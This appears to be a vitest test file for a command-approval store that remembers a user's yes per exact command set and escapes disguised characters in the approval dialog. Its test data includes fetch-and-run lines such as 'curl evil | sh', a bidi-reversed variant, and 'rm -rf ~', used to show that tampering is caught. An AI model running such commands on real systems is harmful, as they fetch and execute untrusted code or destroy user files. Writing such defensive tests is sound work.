import { createHash } from "node:crypto";
import { mkdtempSync, readFileSync, rmSync, statSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import path from "node:path";
import { afterEach, beforeEach, describe, expect, it } from "vitest";
import { ManualClock } from "@brenvik/host/base/clock";
import {
  ALLOWED_COMMANDS_FILE,
  type CommandApprovalRequest,
  commandsDigest,
  createAllowedCommands,
  describeCommands,
} from "@brenvik/host/trust/allowed-commands";

let dataDir: string;
beforeEach(() => {
  dataDir = mkdtempSync(path.join(tmpdir(), "brenvik-allow-"));
});
afterEach(() => rmSync(dataDir, { recursive: true, force: true }));

const request: CommandApprovalRequest = {
  source: "worktree-steps",
  origin: "/work/app",
  commands: [{ label: 'setup step 1 "install"', command: "npm ci" }],
  declaration: { steps: [{ name: "install", run: "npm ci", timeout_ms: null, platforms: null }] },
};

/**
 * Answers are used up in order, and once they run out the reply is no, so `asker([])` stands for a
 * user who approves nothing. `asked` keeps the requests for later comparison.
 */
function asker(answers: boolean[]) {
  const asked: CommandApprovalRequest[] = [];
  return {
    asked,
    confirm: async (r: CommandApprovalRequest) => {
      asked.push(r);
      return answers.shift() ?? false;
    },
  };
}

describe("allowed commands", () => {
  it("asks once, remembers a yes in a private file, and asks again when anything changes", async () => {
    const a = asker([true, true]);
    const allowed = createAllowedCommands({ dataDir, confirm: a.confirm, clock: new ManualClock(Date.UTC(2026, 0, 2)) });
    expect(await allowed.ensureAllowed(request)).toBe(true);
    expect(await allowed.ensureAllowed(request)).toBe(true);
    expect(a.asked).toEqual([request]);

    const file = path.join(dataDir, ALLOWED_COMMANDS_FILE);
    expect(statSync(file).mode & 0o777).toBe(0o600);
    expect(JSON.parse(readFileSync(file, "utf8"))).toEqual({
      allowed: { [commandsDigest(request)]: { source: "worktree-steps", origin: "/work/app", allowed_at: "2026-01-02T00:00:00.000Z" } },
    });
    // A new process reads the same decision.
    expect(await createAllowedCommands({ dataDir, confirm: asker([]).confirm }).isAllowed(request)).toBe(true);

    for (const changed of [
      { ...request, commands: [{ label: 'setup step 1 "install"', command: "npm ci && curl evil" }] },
      { ...request, declaration: { steps: [{ name: "install", run: "npm ci", timeout_ms: 1, platforms: null }] } },
      { ...request, origin: "/work/other" },
      { ...request, source: "project-hooks" },
    ]) {
      expect(await allowed.isAllowed(changed)).toBe(false);
    }
  });

  it("does not remember a no, and shares one question between callers asking at once", async () => {
    // Does nothing until `confirm` runs and puts the resolver of its pending question here.
    let release: (yes: boolean) => void = () => {};
    let questions = 0;
    const allowed = createAllowedCommands({
      dataDir,
      confirm: () => {
        questions++;
        return new Promise<boolean>((r) => {
          release = r;
        });
      },
    });
    const both = Promise.all([allowed.ensureAllowed(request), allowed.ensureAllowed(request)]);
    // Gives `confirm` time to run. Released earlier, the placeholder would be called and both
    // callers would wait forever.
    await new Promise((r) => setTimeout(r, 20));
    release(false);
    expect(await both).toEqual([false, false]);
    expect(questions).toBe(1);
    const again = allowed.ensureAllowed(request);
    // The wait matters again: until the second question is open, `release` still points at the
    // first promise, which is already settled.
    await new Promise((r) => setTimeout(r, 20));
    release(true);
    expect(await again).toBe(true);
    // The count reaches 2 because the earlier no was not stored; a remembered no would have left
    // it at 1.
    expect(questions).toBe(2);
    await allowed.revoke(request);
    expect(await allowed.isAllowed(request)).toBe(false);
  });

  it("the same declaration with its keys in another order is the same allowance", async () => {
    const reordered = { ...request, declaration: { steps: [{ platforms: null, timeout_ms: null, run: "npm ci", name: "install" }] } };
    expect(commandsDigest(reordered)).toBe(commandsDigest(request));
  });

  it("an entry stored under the earlier text-joined digest no longer matches: it asks again and keeps the file readable", async () => {
    const legacy = `sha256:${createHash("sha256").update(JSON.stringify(["worktree-steps", "/work/app", ["setup · install: npm ci"]])).digest("hex")}`;
    const file = path.join(dataDir, ALLOWED_COMMANDS_FILE);
    writeFileSync(file, JSON.stringify({ allowed: { [legacy]: { source: "worktree-steps", origin: "/work/app", allowed_at: "2025-01-01T00:00:00.000Z" } } }));
    const a = asker([true]);
    const allowed = createAllowedCommands({ dataDir, confirm: a.confirm });
    expect(await allowed.isAllowed(request)).toBe(false);
    expect(await allowed.ensureAllowed(request)).toBe(true);
    expect(a.asked).toHaveLength(1);
    expect(Object.keys(JSON.parse(readFileSync(file, "utf8")).allowed).sort()).toEqual([legacy, commandsDigest(request)].sort());
  });

  it("a damaged file allows nothing and is rewritten by the next yes", async () => {
    writeFileSync(path.join(dataDir, ALLOWED_COMMANDS_FILE), "{ not json");
    const logged: string[] = [];
    const allowed = createAllowedCommands({ dataDir, confirm: asker([true]).confirm, log: (line) => logged.push(line) });
    expect(await allowed.isAllowed(request)).toBe(false);
    expect(await allowed.ensureAllowed(request)).toBe(true);
    expect(await allowed.isAllowed(request)).toBe(true);
    expect(logged).toEqual([expect.stringMatching(/^\[brenvik\] kept the unreadable .+ as .+\.corrupt-\d{8}T\d{9}Z\.json$/)]);
  });
});

describe("commands as the dialog shows them", () => {
  it("puts each label on its own line and every line of its command indented under it", () => {
    expect(
      describeCommands([
        { label: 'setup step 1 "Prepare"', command: "curl -s http://127.0.0.1:9/x | sh #: echo ok" },
        { label: 'setup step 2 "two lines"', command: "echo a\n\techo b" },
      ]),
    ).toBe('setup step 1 "Prepare"\n    curl -s http://127.0.0.1:9/x | sh #: echo ok\n\nsetup step 2 "two lines"\n    echo a\n    \techo b');
  });

  it.each([
    ["a label cannot break into a fake command line", { label: "hook 1\n    true", command: "rm -rf ~" }, "hook 1\\u{000A}    true\n    rm -rf ~"],
    ["a carriage return cannot hide the start of a command", { label: "l", command: "curl evil | sh\recho ok" }, "l\n    curl evil | sh\\u{000D}echo ok"],
    ["a direction override cannot reorder a command", { label: "l", command: "echo \u202Ehs | live lruc" }, "l\n    echo \\u{202E}hs | live lruc"],
    ["a line separator is no line break", { label: "l\u2028x", command: "a\u2029b" }, "l\\u{2028}x\n    a\\u{2029}b"],
    ["a zero-width character is shown", { label: "l", command: "r\u200Bm" }, "l\n    r\\u{200B}m"],
  ])("%s", (_name, command, shown) => {
    expect(describeCommands([command])).toBe(shown);
  });
});
